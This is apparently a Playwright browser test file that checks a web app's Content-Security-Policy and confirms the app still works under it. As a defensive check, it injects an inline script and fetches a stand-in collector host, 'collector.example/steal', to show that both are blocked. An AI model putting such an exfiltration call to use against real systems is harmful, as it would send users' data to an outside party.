import type { Page } from '@playwright/test';

import { expect, test } from './fixtures';
import { openSignedIn } from './support/open-signed-in';

/**
 * The browser build's Content-Security-Policy, read from the served page, with the app at work
 * under it. This file's pages never bypass the policy, whatever the rest of the harness does.
 */
test.use({ bypassCSP: false });

interface ViolationWindow {
  __cspViolations?: string[];
}

/** Every policy violation of the documents the page loads from now on, as "directive uri". */
async function recordViolations(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as ViolationWindow).__cspViolations = seen;
    document.addEventListener('securitypolicyviolation', (event) => {
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`);
    });
  });
  return () => page.evaluate(() => [...((window as ViolationWindow).__cspViolations ?? [])]);
}

function directivesOf(policy: string): Map<string, string[]> {
  return new Map(
    policy
      .split(';')
      .map((part) => part.trim().split(/\s+/))
      .filter((words) => words[0])
      .map(([name, ...sources]) => [name!, sources]),
  );
}

test('the page allows only its own scripts and the API, and the app works under it', async ({
  page,
}) => {
  const violations = await recordViolations(page);
  // Signed in, the papers tab with its pictures.
  await openSignedIn(page, { tab: 'papers' });

  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  expect(policy).not.toBeNull();
  const directives = directivesOf(policy!);
  expect(directives.get('script-src')).toEqual(["'self'"]);
  expect(directives.get('connect-src')).toEqual(["'self'"]);
  expect(directives.get('object-src')).toEqual(["'none'"]);
  expect(directives.get('img-src')).toEqual(expect.arrayContaining(["'self'", 'https:']));
  expect(directives.get('media-src')).toEqual(expect.arrayContaining(["'self'", 'https:']));

  // The papers list with its pictures, then one paper.
  await expect(page.getByTestId('papers-list')).toBeVisible();
  const cover = page.locator('[data-testid^="paper-cover-"] img').first();
  await expect
    .poll(() => cover.evaluate((image: HTMLImageElement) => image.complete && image.naturalWidth))
    .toBeGreaterThan(0);
  await page.locator('[data-testid^="paper-card-"]').first().click();
  await expect(page.getByTestId('paper-detail-content')).toBeVisible();
  expect(await violations()).toEqual([]);

  // A script injected into the page does not run, and the page cannot talk to another site.
  await page.addScriptTag({ content: 'window.__injected = true;' }).catch(() => undefined);
  expect(
    await page.evaluate(() => (window as { __injected?: boolean }).__injected),
  ).toBeUndefined();
  const sent = await page.evaluate(() =>
    fetch('https://collector.example/steal').then(
      () => 'sent',
      () => 'refused',
    ),
  );
  expect(sent).toBe('refused');
  await expect
    .poll(violations)
    .toEqual(
      expect.arrayContaining([
        expect.stringMatching(/^script-src(-elem)? inline$/),
        'connect-src https://collector.example/steal',
      ]),
    );
});
